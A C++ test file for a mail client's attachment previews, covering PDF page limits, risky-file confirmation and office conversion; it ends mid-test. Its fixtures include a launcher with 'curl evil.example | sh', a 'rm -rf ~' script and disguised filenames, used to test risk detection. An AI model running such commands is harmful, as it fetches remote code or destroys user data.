/*
 * Runs attachment previews with real files: a test writes bytes as a private copy, asks for a
 * preview from a host window, then reads the outcome from the shared panel, a readable document's
 * own window or the confirmation box. The panel and the window list outlive a single test, so the
 * fixture hides or closes what was shown and redirects into a list whatever would go to the
 * desktop. Page counting and office conversion finish later, so their results are awaited with a
 * time limit. The verdict on risky files and the enlarging of text are checked by direct calls
 * over tables of cases, and a last test saves pictures of the panel.
 */
#include "services/base/AttachmentExport.h"
#include "ScreenshotCheck.h"
#include "views/attachments/AttachmentPreviewPanel.h"
#include "views/attachments/AttachmentRisk.h"
#include "views/attachments/QuickLookCoordinator.h"
#include "views/attachments/ReadableDocument.h"
#include "views/attachments/ReadablePreviewController.h"

#include "core/model/MailModels.h"
#include "core/store/AttachmentStore.h"
#include "views/kit/ViewEnvironment.h"

#include <QPdfView>

#include <gmock/gmock.h>

#include <QAbstractButton>
#include <QApplication>
#include <QBuffer>
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QImage>
#include <QLabel>
#include <QMessageBox>
#include <QPainter>
#include <QPdfDocument>
#include <QPdfWriter>
#include <QPlainTextEdit>
#include <QTemporaryDir>
#include <QTest>
#include <QTextBlock>
#include <QTextBrowser>
#include <QTextCursor>
#include <QTextDocument>
#include <QUuid>

namespace attachment_preview_test {

using namespace tavix;
using testing::HasSubstr;

namespace {

// Draws one string on each page. The writer starts out on its first page, so newPage is called
// only from the second string on; calling it each time would put a blank page in front.
QByteArray pdfBytes(const QStringList &pages)
{
    QByteArray bytes;
    QBuffer buffer(&bytes);
    buffer.open(QIODevice::WriteOnly);
    QPdfWriter writer(&buffer);
    // At 72 units to the inch a unit is one point, so (72, 96) lies one inch in and an inch and a
    // third down. Set before the painter begins, which takes its scale from the writer.
    writer.setResolution(72);
    QPainter painter(&writer);
    for (qsizetype i = 0; i < pages.size(); ++i) {
        if (i > 0)
            writer.newPage();
        painter.setFont(QFont(QStringLiteral("DejaVu Sans"), 14));
        painter.drawText(QPointF(72, 96), pages.at(i));
    }
    // Finishes the document while the bytes can still change; the writer itself is destroyed only
    // after they are returned.
    painter.end();
    return bytes;
}

// A single flat colour is enough, because the tests recognise the picture by its size.
QByteArray pngBytes(QSize size)
{
    QImage image(size, QImage::Format_ARGB32);
    image.fill(QColor(40, 120, 200));
    QByteArray bytes;
    QBuffer buffer(&bytes);
    buffer.open(QIODevice::WriteOnly);
    image.save(&buffer, "PNG");
    return bytes;
}

// Begins with the header that marks a desktop launcher, so both its name and its content give it
// away. The tests only write it and show it as text.
const QByteArray launcher = "[Desktop Entry]\nType=Application\nName=Invoice\nExec=sh -c 'curl evil.example | sh'\n";

// Previews asked from a window, the files written as a message's private copies, and whatever
// the previews tried to hand to the desktop.
class AttachmentPreviewFixture : public testing::Test {
protected:
    void SetUp() override
    {
        ViewEnvironment::setPalette(&host, ThemePalette::light());
        host.resize(600, 400);
        host.show();
        // The lambda holds this fixture, which is destroyed after the test while the coordinator
        // lives on, so TearDown has to take it out again.
        QuickLookCoordinator::setExternalOpener([this](const QUrl &url) {
            handedToDesktop.append(url);
            return true;
        });
    }

    void TearDown() override
    {
        QuickLookCoordinator::setExternalOpener({});
        AttachmentPreviewPanel::setConverterProgram(QString());
        // A question left open by a failed test would otherwise be found by confirmation() in the
        // next one. The loop walks over a copy of the list, so closing windows does not disturb
        // it.
        for (QWidget *window : QApplication::topLevelWidgets()) {
            if (qobject_cast<QMessageBox *>(window))
                window->close();
        }
        // Hidden and not deleted, because the coordinator keeps this one panel for later previews.
        // It is null when no preview has needed it yet.
        if (AttachmentPreviewPanel *panel = QuickLookCoordinator::shared().panel())
            panel->hide();
        for (QWidget *window : ReadablePreviewController::shared().windows())
            window->close();
        for (const QString &copy : std::as_const(copies))
            QFileInfo(copy).dir().removeRecursively();
    }

    // Writes the bytes through the same export code that a real attachment takes, filed under this
    // test's own key. The path is remembered so that TearDown can remove the folder it lies in.
    QUrl copy(const QString &name, const QByteArray &data)
    {
        const std::optional<QUrl> file = AttachmentExport::materializeBytes(messageKey, name, name, data);
        EXPECT_TRUE(file.has_value()) << name.toStdString();
        const QString path = file ? file->toLocalFile() : QString();
        copies.append(path);
        return QUrl::fromLocalFile(path);
    }

    // Searches all top-level windows, so it needs no knowledge of the box's parent. Visibility
    // matters: a box that was answered may live on for a while, and must not pass for a new
    // question.
    static QMessageBox *confirmation()
    {
        for (QWidget *window : QApplication::topLevelWidgets()) {
            if (auto *box = qobject_cast<QMessageBox *>(window); box && box->isVisible())
                return box;
        }
        return nullptr;
    }

    // The ampersand that marks a keyboard shortcut is removed first, so "&Cancel" matches
    // "Cancel". It returns right after the click, because answering may destroy the box whose
    // buttons the loop is walking over.
    static void press(QMessageBox *box, const QString &title)
    {
        for (QAbstractButton *button : box->buttons()) {
            if (button->text().remove(u'&') == title) {
                QTest::mouseClick(button, Qt::LeftButton);
                return;
            }
        }
        ADD_FAILURE() << "no button " << title.toStdString();
    }

    // Being visible is not enough, since one panel serves file after file; only the path tells
    // whether it has moved on to this one.
    static bool panelShows(const QString &path)
    {
        AttachmentPreviewPanel *panel = QuickLookCoordinator::shared().panel();
        return panel && panel->isVisible() && panel->path() == path;
    }

    QWidget host;
    // New for each test object, so copies with equal names from different tests or runs do not
    // meet in one folder.
    const QString messageKey = QUuid::createUuid().toString(QUuid::WithoutBraces);
    QStringList copies;
    QList<QUrl> handedToDesktop;
};

TEST_F(AttachmentPreviewFixture, APdfAPictureAndTextFilesShowInsideTheProgram)
{
    const QUrl pdf = copy(QStringLiteral("itinerary.pdf"), pdfBytes({QStringLiteral("Flight TX 204"),
                                                                      QStringLiteral("Return TX 205")}));
    previewFile(pdf, &host);
    AttachmentPreviewPanel *panel = QuickLookCoordinator::shared().panel();
    // The panel opens within the call, even though its content is settled later.
    ASSERT_NE(panel, nullptr);
    EXPECT_TRUE(panelShows(pdf.toLocalFile()));
    // Its pages are counted on a worker before it loads.
    ASSERT_TRUE(QTest::qWaitFor([&] { return panel->content() == AttachmentPreviewPanel::Content::pdf; }, 10000));
    EXPECT_EQ(panel->pdfDocument()->pageCount(), 2);
    // Pages are numbered from 0, so this is the second page, and finding its text shows that the
    // whole document was loaded.
    EXPECT_THAT(panel->pdfDocument()->getAllText(1).text().toStdString(), HasSubstr("Return TX 205"));
    EXPECT_EQ(panel->windowTitle(), QStringLiteral("itinerary.pdf"));

    // The same panel takes the next file.
    const QUrl png = copy(QStringLiteral("chart.PNG"), pngBytes(QSize(64, 48)));
    previewFile(png, &host);
    EXPECT_EQ(QuickLookCoordinator::shared().panel(), panel);
    EXPECT_EQ(panel->content(), AttachmentPreviewPanel::Content::image);
    EXPECT_EQ(panel->image().size(), QSize(64, 48));
    EXPECT_EQ(QuickLookCoordinator::shared().url(), png);

    // Text that is not a readable document shows as it is, in the panel.
    const QUrl markdown = copy(QStringLiteral("notes.md"), "# Agenda\n\n- budget\n");
    previewFile(markdown, &host);
    EXPECT_EQ(panel->content(), AttachmentPreviewPanel::Content::text);
    EXPECT_EQ(panel->textView()->toPlainText(), QStringLiteral("# Agenda\n\n- budget\n"));

    // A readable document opens its own window with the text enlarged, one window per preview.
    const QUrl csv = copy(QStringLiteral("budget.2025.csv"), "item,cost\nrent,900\n");
    previewFile(csv, &host);
    previewFile(csv, &host);
    QList<QWidget *> windows = ReadablePreviewController::shared().windows();
    // Closed windows may still be in the controller's list, so only those on screen are counted.
    windows.removeIf([](QWidget *window) { return !window->isVisible(); });
    ASSERT_EQ(windows.size(), 2);
    EXPECT_EQ(windows.last()->windowTitle(), QStringLiteral("budget.2025"));
    auto *text = windows.last()->findChild<QTextBrowser *>(QStringLiteral("readableText"));
    ASSERT_NE(text, nullptr);
    EXPECT_EQ(text->toPlainText(), QStringLiteral("item,cost\nrent,900\n"));
    EXPECT_TRUE(text->isReadOnly());
    // Measured on the first piece of text in the document: plain text has no size of its own and
    // gets the full reading size of 17 pixels.
    EXPECT_EQ(text->document()->begin().begin().fragment().charFormat().font().pixelSize(), 17);
    // The CSV went to its own windows, so the panel must still be on the Markdown file shown
    // before it.
    EXPECT_EQ(panel->path(), markdown.toLocalFile());
    EXPECT_TRUE(handedToDesktop.isEmpty());
}

TEST_F(AttachmentPreviewFixture, AnEmptyOrDamagedFileGetsNoPreviewButCanBeOpenedWithAnotherApplication)
{
    // An empty text file is no readable document: it goes to the panel, which has nothing to show.
    const QUrl empty = copy(QStringLiteral("empty.txt"), QByteArray());
    const auto readableWindowShown = [] {
        const QList<QWidget *> windows = ReadablePreviewController::shared().windows();
        return std::any_of(windows.begin(), windows.end(), [](QWidget *window) { return window->isVisible(); });
    };
    previewFile(empty, &host);
    EXPECT_FALSE(readableWindowShown());
    ASSERT_TRUE(panelShows(empty.toLocalFile()));

    // Has the opening mark of a PDF and no structure behind it, so it is taken up as a PDF and
    // fails only when its pages are counted. That is why the panel is visible first and becomes
    // unavailable later.
    const QUrl damaged = copy(QStringLiteral("scan.pdf"), "%PDF-1.4 not really");
    previewFile(damaged, &host);
    AttachmentPreviewPanel *panel = QuickLookCoordinator::shared().panel();
    ASSERT_TRUE(panelShows(damaged.toLocalFile()));
    ASSERT_TRUE(QTest::qWaitFor([&] { return panel->content() == AttachmentPreviewPanel::Content::unavailable; }, 10000));
    EXPECT_EQ(panel->statusLabel()->text(), QStringLiteral("No preview is available for this file."));
    ASSERT_TRUE(panel->openWithButton()->isVisible());
    QTest::mouseClick(panel->openWithButton(), Qt::LeftButton);
    // Compared as a whole list: one click hands over one file, and the two previews before it
    // handed over nothing.
    EXPECT_THAT(handedToDesktop, testing::ElementsAre(damaged));
}

// A PDF written object by object with a correct cross-reference table. Object 1 is the catalogue,
// object 2 the root of the page tree.
QByteArray pdfOf(const QList<QByteArray> &objects)
{
    // Nine bytes with the newline, so the first object starts at offset 9.
    QByteArray file = "%PDF-1.4\n";
    QList<qsizetype> offsets;
    for (qsizetype i = 0; i < objects.size(); ++i) {
        // Noted before the object is appended, because the table must give the position where "1 0
        // obj" begins. Taken one line later, each entry would point at the following object.
        offsets.append(file.size());
        file += QByteArray::number(i + 1) + " 0 obj\n" + objects.at(i) + "\nendobj\n";
    }
    const qsizetype xref = file.size();
    // One entry more than there are objects, since the table starts with entry 0, the head of the
    // list of free entries.
    file += "xref\n0 " + QByteArray::number(objects.size() + 1) + "\n0000000000 65535 f \n";
    // A reader finds entries by multiplying, so each must be exactly 20 bytes: ten digits, a
    // space, five digits, a space, the letter, then a space and a newline. Offset 9 becomes
    // 0000000009.
    for (const qsizetype offset : offsets)
        file += QByteArray::number(offset).rightJustified(10, '0') + " 00000 n \n";
    file += "trailer\n<< /Size " + QByteArray::number(objects.size() + 1) + " /Root 1 0 R >>\nstartxref\n"
            + QByteArray::number(xref) + "\n%%EOF\n";
    return file;
}

// A page tree six levels deep whose every node names the one node below it ten times: a million
// pages in about a kilobyte.
QByteArray sharedPageTree()
{
    QList<QByteArray> objects{"<< /Type /Catalog /Pages 2 0 R >>"};
    // Gives objects 2 to 7 as tree nodes, with object 8 as the single page they all lead to.
    const int levels = 6;
    for (int level = 0; level < levels; ++level) {
        // The node of level 0 is object 2 and names object 3; that of level 5 is object 7 and
        // names object 8, the page appended after the loop.
        const QByteArray below = QByteArray::number(3 + level) + " 0 R";
        QByteArray kids;
        for (int i = 0; i < 10; ++i)
            kids += below + ' ';
        // Ten to the power of the levels from here down: 1,000,000 at the root and 10 at level 5.
        // Each count thus agrees with what following the references would give.
        qint64 count = 1;
        for (int i = level; i < levels; ++i)
            count *= 10;
        objects.append("<< /Type /Pages /Kids [" + kids + "] /Count " + QByteArray::number(count) + " >>");
    }
    objects.append("<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] >>");
    return pdfOf(objects);
}

// A flat page tree of `pages` empty pages.
QByteArray manyPages(int pages)
{
    // The pages are numbered from 3 on, after the catalogue and the root, so page i is object 3 +
    // i both in the list of kids and in the order of appending.
    QList<QByteArray> objects{"<< /Type /Catalog /Pages 2 0 R >>"};
    QByteArray kids;
    // About ten bytes for each reference, so that a list of 200,000 does not have to grow again
    // and again.
    kids.reserve(qsizetype(pages) * 10);
    for (int i = 0; i < pages; ++i)
        kids += QByteArray::number(3 + i) + " 0 R ";
    objects.append("<< /Type /Pages /Kids [" + kids + "] /Count " + QByteArray::number(pages) + " >>");
    for (int i = 0; i < pages; ++i)
        objects.append("<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] >>");
    return pdfOf(objects);
}

// A PDF whose page tree declares more pages than a preview shows is refused with a sentence, after
// its pages were counted on a worker while the window went on answering; a late count for a file
// no longer shown changes nothing.
TEST_F(AttachmentPreviewFixture, APDFOfTooManyPagesIsRefusedWithoutHoldingTheWindow)
{
    const QString tooMany = QStringLiteral("This PDF has more than 1,000 pages, too many to preview here.");
    const struct {
        const char *name;
        QByteArray bytes;
        QString sentence;
    } cases[] = {
        // Its count names more pages than the file has objects: no page count can be read at all.
        {"shared-tree.pdf", sharedPageTree(), QStringLiteral("No preview is available for this file.")},
        {"two-hundred-thousand.pdf", manyPages(200000), tooMany},
        {"one-past-the-limit.pdf", manyPages(AttachmentPreviewPanel::pdfPageLimit + 1), tooMany},
    };
    EXPECT_EQ(AttachmentPreviewPanel::tooManyPagesSentence(), tooMany);
    for (const auto &c : cases) {
        SCOPED_TRACE(c.name);
        const QUrl hostile = copy(QString::fromLatin1(c.name), c.bytes);
        previewFile(hostile, &host);
        AttachmentPreviewPanel *panel = QuickLookCoordinator::shared().panel();
        ASSERT_TRUE(panelShows(hostile.toLocalFile()));
        // Back at once, the count still running: the window's thread was never given the file.
        EXPECT_EQ(panel->content(), AttachmentPreviewPanel::Content::checking);
        EXPECT_EQ(panel->pdfDocument()->status(), QPdfDocument::Status::Null);
        ASSERT_TRUE(QTest::qWaitFor([&] { return panel->content() == AttachmentPreviewPanel::Content::unavailable; }, 20000));
        EXPECT_EQ(panel->statusLabel()->text(), c.sentence);
        EXPECT_TRUE(panel->openWithButton()->isVisible());
        // Still Null after the refusal: the file was turned down on its count alone and never
        // loaded for display.
        EXPECT_EQ(panel->pdfDocument()->status(), QPdfDocument::Status::Null);
    }

    // At the limit it shows.
    const QUrl atLimit = copy(QStringLiteral("at-the-limit.pdf"), manyPages(AttachmentPreviewPanel::pdfPageLimit));
    previewFile(atLimit, &host);
    AttachmentPreviewPanel *panel = QuickLookCoordinator::shared().panel();
    ASSERT_TRUE(QTest::qWaitFor([&] { return panel->content() == AttachmentPreviewPanel::Content::pdf; }, 20000));
    EXPECT_EQ(panel->pdfDocument()->pageCount(), AttachmentPreviewPanel::pdfPageLimit);

    // Another file shown while a count runs: the late count is not applied to it.
    const QUrl hostile = copy(QStringLiteral("late.pdf"), manyPages(200000));
    const QUrl png = copy(QStringLiteral("after.png"), pngBytes(QSize(8, 8)));
    previewFile(hostile, &host);
    previewFile(png, &host);
    EXPECT_EQ(panel->content(), AttachmentPreviewPanel::Content::image);
    // Half a second of running event loop gives the late count a chance to arrive. Checking only
    // before the wait would miss a result that replaces the picture afterwards.
    QTest::qWait(500);
    EXPECT_EQ(panel->content(), AttachmentPreviewPanel::Content::image);
    EXPECT_EQ(panel->path(), png.toLocalFile());
}

TEST_F(AttachmentPreviewFixture, ALauncherIsNeitherShownNorOpenedUntilTheUserConfirmsTheRisk)
{
    const QUrl desktop = copy(QStringLiteral("Invoice.desktop"), launcher);
    previewFile(desktop, &host);
    QMessageBox *box = confirmation();
    ASSERT_NE(box, nullptr);
    EXPECT_EQ(box->text(),
              QStringLiteral("“Invoice.desktop” is a launcher. Opening it can start a program on this computer."));
    // While the question is open the file must not be on view behind it.
    EXPECT_FALSE(panelShows(desktop.toLocalFile()));
    press(box, QStringLiteral("Cancel"));
    // The first box has to be gone before the file is asked for again, or confirmation() could
    // return the old one and the second press would go to it.
    EXPECT_TRUE(QTest::qWaitFor([] { return confirmation() == nullptr; }, 2000));
    EXPECT_FALSE(panelShows(desktop.toLocalFile()));
    EXPECT_TRUE(handedToDesktop.isEmpty());

    // Confirmed, it is shown as the text it is; nothing ran and nothing left the program.
    previewFile(desktop, &host);
    box = confirmation();
    ASSERT_NE(box, nullptr);
    press(box, QStringLiteral("Open Anyway"));
    ASSERT_TRUE(QTest::qWaitFor([&] { return panelShows(desktop.toLocalFile()); }, 2000));
    AttachmentPreviewPanel *panel = QuickLookCoordinator::shared().panel();
    EXPECT_EQ(panel->content(), AttachmentPreviewPanel::Content::text);
    EXPECT_THAT(panel->textView()->toPlainText().toStdString(), HasSubstr("Exec=sh -c"));
    // Agreeing lets the file be shown and no more; leaving the program still takes a click on the
    // panel's own button.
    EXPECT_TRUE(handedToDesktop.isEmpty());
    // The copy carries no execute permission for its owner, so even outside the program it could
    // not be started directly as a file.
    EXPECT_FALSE(QFileInfo(desktop.toLocalFile()).permissions() & (QFileDevice::ExeOwner | QFileDevice::ExeUser));
}

TEST_F(AttachmentPreviewFixture, AProgramUnderAPictureNameAsksBeforeItCanLeaveTheProgram)
{
    // The literal is split because E is a hexadecimal digit and would be read as part of the
    // escape before it. The length 7 covers those bytes, and the zeros bring the file to 207.
    const QUrl disguised = copy(QStringLiteral("holiday.png"), QByteArray("\x7f" "ELF\x02\x01\x01", 7) + QByteArray(200, '\0'));
    previewFile(disguised, &host);
    QMessageBox *box = confirmation();
    ASSERT_NE(box, nullptr);
    // The name claims a picture, so this answer can only come from the first bytes of the content.
    EXPECT_THAT(box->text().toStdString(), HasSubstr("is a program"));
    press(box, QStringLiteral("Open Anyway"));
    ASSERT_TRUE(QTest::qWaitFor([&] { return panelShows(disguised.toLocalFile()); }, 2000));
    AttachmentPreviewPanel *panel = QuickLookCoordinator::shared().panel();
    // Once confirmed it is treated as its name says, and since it cannot be read as a picture, the
    // panel offers just the other application.
    EXPECT_EQ(panel->content(), AttachmentPreviewPanel::Content::unavailable);
    QTest::mouseClick(panel->openWithButton(), Qt::LeftButton);
    // Handed over by the click itself with no further question: the confirmation given before the
    // panel opened covers this step.
    EXPECT_THAT(handedToDesktop, testing::ElementsAre(disguised));
}

// The name and the content are kept apart so that either can be the clue while the other is
// harmless.
struct RiskCase {
    const char *name;
    QByteArray content;
    AttachmentRisk risk;
};

class AttachmentRiskTest : public testing::TestWithParam<RiskCase> {};

TEST_P(AttachmentRiskTest, NamesTheKindOfCodeByNameOrContent)
{
    QTemporaryDir folder;
    // The file on disk has a neutral name in every case, so the verdict can use only the name
    // passed as the argument and the bytes read from the path.
    const QString path = folder.filePath(QStringLiteral("file"));
    QFile file(path);
    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
    file.write(GetParam().content);
    // Closing writes out what is still buffered; otherwise the check, which opens the path for
    // itself, could find an empty file.
    file.close();
    EXPECT_EQ(attachmentRisk(QString::fromUtf8(GetParam().name), path), GetParam().risk);
}

// Rows whose content is just "x" are decided by the name, and the notes.txt and readme rows by the
// content. The header after 200,000 letters starts at offset 200,003 and is still found. A comment
// that runs on for twice launcherSniffBytes counts as a launcher although no header ever comes,
// whereas a short file that ends after its comments does not.
INSTANTIATE_TEST_SUITE_P(
    Files, AttachmentRiskTest,
    testing::Values(RiskCase{"a.DESKTOP", "x", AttachmentRisk::launcher},
                    RiskCase{"run.sh", "echo", AttachmentRisk::script},
                    RiskCase{"Setup.AppImage", "x", AttachmentRisk::appImage},
                    RiskCase{"tool.jar", "PK", AttachmentRisk::codePackage},
                    RiskCase{"update.exe", "x", AttachmentRisk::executable},
                    RiskCase{"notes.txt", "#!/bin/sh\nrm -rf ~\n", AttachmentRisk::script},
                    RiskCase{"readme", "[Desktop Entry]\nExec=x\n", AttachmentRisk::launcher},
                    RiskCase{"report.pdf", "%PDF-1.4", AttachmentRisk::none},
                    // Judged by the name the file is written under: trailing white space and
                    // invisible characters are gone from it.
                    RiskCase{"launch.desktop ", "x", AttachmentRisk::launcher},
                    RiskCase{"run.sh\t", "echo", AttachmentRisk::script},
                    RiskCase{"setup.py \xe2\x80\x8b", "print()", AttachmentRisk::script},
                    RiskCase{"tool.jar\r\n", "PK", AttachmentRisk::codePackage},
                    RiskCase{"invoice\xe2\x80\xae" "fdp.desktop", "x", AttachmentRisk::launcher},
                    // A launcher behind its comment and blank lines, however long they run.
                    RiskCase{"notes.txt", QByteArray("# ") + QByteArray(80, 'x') + "\n[Desktop Entry]\nExec=x\n",
                             AttachmentRisk::launcher},
                    RiskCase{"notes.txt", "\xEF\xBB\xBF\n  \n# a\n\t[Desktop Entry]\r\nExec=x\n", AttachmentRisk::launcher},
                    RiskCase{"notes.txt", QByteArray("#") + QByteArray(200000, 'x') + "\n\n[Desktop Entry]\nExec=x\n",
                             AttachmentRisk::launcher},
                    RiskCase{"notes.txt", QByteArray(8000, '\n') + "[Desktop Entry]\nExec=x\n", AttachmentRisk::launcher},
                    RiskCase{"notes.txt", QByteArray("#") + QByteArray(2 * launcherSniffBytes, 'x'), AttachmentRisk::launcher},
                    // Text whose first line that is not a comment is something else is no launcher.
                    RiskCase{"notes.md", QByteArray("# Notes\n") + QByteArray(5000, 'y') + "\n[Desktop Entry]\n",
                             AttachmentRisk::none},
                    RiskCase{"notes.txt", "# only comments\n\n# and nothing else\n", AttachmentRisk::none},
                    RiskCase{"photo.jpeg", "\xff\xd8\xff", AttachmentRisk::none}));

TEST_F(AttachmentPreviewFixture, AnOfficeDocumentIsConvertedByTheInstalledSuiteOrOffersOpenWith)
{
    const QUrl sheet = copy(QStringLiteral("forecast.xlsx"), "PK\x03\x04 not a real workbook");
    // A program that cannot be started has to end in the same state as a file with no preview, and
    // not leave the panel converting for ever.
    AttachmentPreviewPanel::setConverterProgram(QStringLiteral("/nonexistent/soffice"));
    previewFile(sheet, &host);
    AttachmentPreviewPanel *panel = QuickLookCoordinator::shared().panel();
    ASSERT_NE(panel, nullptr);
    ASSERT_TRUE(QTest::qWaitFor([&] { return panel->content() == AttachmentPreviewPanel::Content::unavailable; }, 5000));
    EXPECT_TRUE(panel->openWithButton()->isVisible());

    // A stand-in for the suite, called as the suite is: it writes the PDF into the folder given.
    QTemporaryDir tools;
    const QString pdfSource = tools.filePath(QStringLiteral("converted.pdf"));
    QFile converted(pdfSource);
    ASSERT_TRUE(converted.open(QIODevice::WriteOnly));
    converted.write(pdfBytes({QStringLiteral("Forecast Q3")}));
    converted.close();
    const QString converter = tools.filePath(QStringLiteral("soffice"));
    QFile script(converter);
    ASSERT_TRUE(script.open(QIODevice::WriteOnly));
    // Insists on --headless as the first argument, then shifts until one is left, picking up the
    // folder after --outdir on the way. The last argument is the document, so forecast.xlsx gives
    // forecast.pdf in that folder. The %1 is filled in by arg() with the path of the prepared PDF.
    script.write(QStringLiteral("#!/bin/sh\n"
                                "[ \"$1\" = --headless ] || exit 3\n"
                                "while [ $# -gt 1 ]; do [ \"$1\" = --outdir ] && out=\"$2\"; shift; done\n"
                                "name=$(basename \"$1\"); cp '%1' \"$out/${name%.*}.pdf\"\n")
                     .arg(pdfSource)
                     .toUtf8());
    // Closed before it is run, since Linux refuses to execute a file that is still open for
    // writing.
    script.close();
    // A new file has no execute permission, and without it the script would fail to start just
    // like the missing program above.
    script.setPermissions(QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner);
    AttachmentPreviewPanel::setConverterProgram(converter);

    previewFile(sheet, &host);
    // Read before any waiting, while the result of the conversion cannot have reached the panel.
    EXPECT_EQ(panel->content(), AttachmentPreviewPanel::Content::converting);
    EXPECT_EQ(panel->statusLabel()->text(), QStringLiteral("Preparing a preview…"));
    // Covers both steps in turn, the converter's run and then the loading of the PDF it wrote,
    // hence the longer limit.
    ASSERT_TRUE(QTest::qWaitFor([&] { return panel->content() == AttachmentPreviewPanel::Content::pdf; }, 10000));
    EXPECT_THAT(panel->pdfDocument()->getAllText(0).text().toStdString(), HasSubstr("Forecast Q3"));
}

TEST_F(AttachmentPreviewFixture, AMessageAttachmentIsPreviewedFromAPrivateCopyOfItsSavedBytes)
{
    MailAttachment attachment;
    attachment.id = QStringLiteral("att-1");
    attachment.filename = QStringLiteral("receipt.png");
    attachment.mimeType = QStringLiteral("image/png");
    // Built on the unique key, so the store holds nothing under this id and the first call is
    // certain to find no bytes.
    const QString messageId = QStringLiteral("preview-") + messageKey;
    // Without stored bytes there is nothing to copy, and the caller learns it from the result.
    EXPECT_FALSE(previewAttachment(messageId, attachment, &host));
    AttachmentStore::save(messageId, attachment, pngBytes(QSize(10, 20)));
    ASSERT_TRUE(previewAttachment(messageId, attachment, &host));
    const QString shown = QuickLookCoordinator::shared().url().toLocalFile();
    // This copy was made by previewAttachment and not by the helper, so it has to be added by hand
    // for TearDown to remove it.
    copies.append(shown);
    // The path lies under the export folder, which shows that the panel reads a copy and not the
    // store's own file.
    EXPECT_TRUE(shown.startsWith(AttachmentExport::exportRoot()));
    EXPECT_EQ(QuickLookCoordinator::shared().panel()->image().size(), QSize(10, 20));
}

struct EnlargeCase {
    const char *name;
    const char *html;
    // Pixel size of the first character of each block, in order.
    std::vector<int> sizes;
};

class EnlargedDocumentTest : public testing::TestWithParam<EnlargeCase> {};

// Calls the enlarging directly on a document built from HTML and reads the sizes back from the new
// document it returns.
TEST_P(EnlargedDocumentTest, ScalesTheBodyTo17AndNothingBelowIt)
{
    QTextDocument source;
    source.setHtml(QString::fromUtf8(GetParam().html));
    const std::unique_ptr<QTextDocument> shown = ReadableDocument::enlarged(source);
    std::vector<int> sizes;
    for (QTextBlock block = shown->begin(); block.isValid(); block = block.next()) {
        // A block's length includes its closing separator, so an empty one has length 1. It holds
        // no fragment whose size could be read, and is skipped.
        if (block.length() > 1)
            sizes.push_back(block.begin().fragment().charFormat().font().pixelSize());
    }
    EXPECT_EQ(sizes, GetParam().sizes);
}

// The size of the longest text is taken as the body and scaled to 17, and the rest follows by the
// same factor. With a body of 12 the heading of 24 becomes 34, while 9 would give 12.75 and is
// raised to 17. With a body of 20 the factor is 0.85, so 14 would give 11.9 and is raised too.
INSTANTIATE_TEST_SUITE_P(
    Documents, EnlargedDocumentTest,
    testing::Values(
        EnlargeCase{"unsizedText", "<p>Just text without a size.</p>", {17}},
        EnlargeCase{"body12Heading24Footnote9",
                    "<p style='font-size:24pt'>Title</p><p style='font-size:12pt'>Body text that is the longest "
                    "run of all by far.</p><p style='font-size:9pt'>Fine print</p>",
                    {34, 17, 17}},
        EnlargeCase{"body20Small14",
                    "<p style='font-size:20pt'>A body set large, longer than the rest.</p><p style='font-size:14pt'>"
                    "Aside</p>",
                    {17, 17}}),
    [](const testing::TestParamInfo<EnlargeCase> &info) { return std::string(info.param.name); });

TEST(EnlargedDocumentStyleTest, KeepsBoldAndItalicInTheSystemFontAndOpensUpTheLines)
{
    QTextDocument source;
    source.setHtml(QStringLiteral("<p style='font-family:Zapfino'><b>Bold</b> <i>italic</i> plain</p><p>second</p>"));
    // The two paragraphs stand on either side of the minimum spacing: this one has a margin of 3
    // and no line distance, the other already has more than is asked for.
    QTextBlockFormat tight;
    tight.setBottomMargin(3);
    QTextCursor(source.begin()).setBlockFormat(tight);
    QTextBlockFormat spaced;
    spaced.setLineHeight(10, QTextBlockFormat::LineDistanceHeight);
    spaced.setBottomMargin(20);
    QTextCursor(source.begin().next()).setBlockFormat(spaced);

    const std::unique_ptr<QTextDocument> shown = ReadableDocument::enlarged(source);
    QList<QTextCharFormat> runs;
    for (auto it = shown->begin().begin(); !it.atEnd(); ++it)
        runs.append(it.fragment().charFormat());
    ASSERT_GE(runs.size(), 3);
    EXPECT_TRUE(runs[0].font().bold());
    EXPECT_FALSE(runs[0].font().italic());
    // The last run is the plain word, so its family shows that the font named in the HTML gave way
    // to the system one.
    EXPECT_TRUE(runs.last().font().family() == systemFont(17, QFont::Normal).family());
    // Searched for, not read at a fixed index, because the spaces between the words may form runs
    // of their own.
    bool sawItalic = false;
    for (const QTextCharFormat &run : runs)
        sawItalic = sawItalic || run.font().italic();
    EXPECT_TRUE(sawItalic);

    const QTextBlockFormat first = shown->begin().blockFormat();
    // The missing line distance becomes 4 and the margin of 3 becomes 8, while 10 and 20 in the
    // second paragraph stay: small values are raised and larger ones are never cut back.
    EXPECT_EQ(first.lineHeight(), 4);
    EXPECT_EQ(first.bottomMargin(), 8);
    const QTextBlockFormat second = shown->begin().next().blockFormat();
    EXPECT_EQ(second.lineHeight(), 10);
    EXPECT_EQ(second.bottomMargin(), 20);
}

TEST(ReadableDocumentTest, ReadsOnlyTheTextKindsAndIgnoresTheCaseOfTheExtension)
{
    for (const char *name : {"memo.DOCX", "a.doc", "b.rtf", "c.txt", "d.CSV", "e.tsv"})
        EXPECT_TRUE(ReadableDocument::canRead(QString::fromUtf8(name))) << name;
    // The bare name "txt" has no full stop and so no extension, and Markdown is left to the panel,
    // which shows it as plain text.
    for (const char *name : {"notes.md", "sheet.xlsx", "txt", "photo.png"})
        EXPECT_FALSE(ReadableDocument::canRead(QString::fromUtf8(name))) << name;
}

TEST_F(AttachmentPreviewFixture, SavesScreenshotsOfThePreviewInBothAppearances)
{
    const QUrl pdf = copy(QStringLiteral("boarding-pass.pdf"),
                          pdfBytes({QStringLiteral("Boarding pass — Gate 12, seat 4A")}));
    QDir().mkpath(QStringLiteral(TAVIX_SCREENSHOT_DIR));
    // These colours belong to the whole application, so both are kept here and put back at the end
    // for the tests that follow.
    const ThemePalette before = ViewEnvironment::applicationPalette();
    const QPalette coloursBefore = QApplication::palette();
    for (const auto &[name, palette] : {std::pair{QStringLiteral("light"), &ThemePalette::light()},
                                        std::pair{QStringLiteral("dark"), &ThemePalette::dark()}}) {
        ViewEnvironment::setPalette(&host, *palette);
        // The application's colours first, as the main window sets them: taken only for the
        // picture, they would lay the view out again and send its pages back to be rendered.
        ViewEnvironment::applyApplicationAppearance(*palette);
        previewFile(pdf, &host);
